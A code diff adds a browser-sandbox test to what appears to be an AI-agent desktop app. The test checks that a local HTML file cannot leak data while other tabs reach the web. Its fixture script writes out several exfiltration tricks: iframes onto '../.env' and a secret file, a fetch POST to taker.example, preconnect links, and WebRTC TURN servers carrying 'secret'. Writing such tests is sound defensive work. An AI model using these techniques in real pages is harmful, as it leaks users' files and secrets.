@@ -100,3 +100,61 @@ test("a local file shows itself with what lies beside it, and cannot send it awa
   await page.getByRole("region", { name: "本地" }).locator("canvas").click();
   await expect.poll(() => asked[0]).toBe("/link");
 });
+
+/** In a document beside it that has no policy, a page would get around its own. Names alone carry something away, too. */
+const waysOut = `(async () => {
+  const besides = ["none.html", "secret.txt?reading", "a%2fb", "../.env", "made-by-worker"];
+  const worker = navigator.serviceWorker.register("worker.js").then(() => new Promise((pass) => setTimeout(pass, 500)));
+  await worker.catch(() => {});
+  for (const address of besides) {
+    const frame = Object.assign(document.createElement("iframe"), { src: address });
+    document.body.append(frame);
+    await new Promise((loaded) => (frame.onload = loaded));
+    try {
+      await frame.contentWindow.eval("fetch('http://taker.example/', { method: 'POST', mode: 'no-cors', body: '1' })");
+    } catch {}
+  }
+  const link = { rel: "preconnect", href: "https://secret.taker.example/" };
+  document.head.append(Object.assign(document.createElement("link"), link));
+  const urls = ["turn:secret.taker.example?transport=tcp", "turn:open.example:80?transport=tcp"];
+  const call = new RTCPeerConnection({ iceServers: [{ urls, username: "secret", credential: "b" }] });
+  call.createDataChannel("");
+  await call.setLocalDescription();
+  setTimeout(() => (document.title = "试过了"), 2000);
+})()`;
+
+test("a local file finds no way around its policy, and other tabs reach the web meanwhile", async ({ startAgent }) => {
+  const site = await startLoopbackServer((_, response) =>
+    response.end("<!doctype html><meta charset=utf-8><title>开着</title>"),
+  );
+  onTestFinished(site.close);
+  const proxy = await startLoopbackProxy({ tunnelsTo: site.host });
+  onTestFinished(proxy.close);
+  const settings = { enabled: true, mode: "manual", manualUrl: `socks5://${proxy.address}` };
+  const { page, sessionId } = await startAgent({
+    settings: { browserRiskAcknowledged: true },
+    homeFiles: { ".riziro/proxy-settings.json": JSON.stringify(settings) },
+    files: {
+      "site/index.html": `<body><script>${waysOut}</script>`,
+      "site/secret.txt": "secret",
+      "site/worker.js": `addEventListener("fetch", (event) => event.respondWith(new Response("", { headers: { "content-type": "text/html" } })))`,
+    },
+  });
+  await page.getByRole("button", { name: "浏览器", exact: true }).click();
+  const titles = async () =>
+    (await page.evaluate((id) => window.desktopAPI.getAgentBrowserState(id), sessionId))!.tabs.map(
+      ({ title }) => title,
+    );
+  const visit = (url: string) =>
+    page.evaluate((input) => window.desktopAPI.createAgentBrowserTab(input), { sessionId, url });
+  // Somebody has asked for this place before; a call still does not get there.
+  await visit("http://open.example/");
+  await expect.poll(titles).toEqual(["", "开着"]);
+  const before = proxy.targets.length;
+  const file = { sessionId, filePath: "site/index.html" };
+  await page.evaluate((request) => window.desktopAPI.openFileInBrowser(request), file);
+  await expect.poll(titles, { timeout: 30_000 }).toContain("试过了");
+  expect(proxy.targets.slice(before)).toEqual([]);
+  await visit("http://other.example/");
+  await expect.poll(titles).toEqual(["", "开着", "试过了", "开着"]);
+});
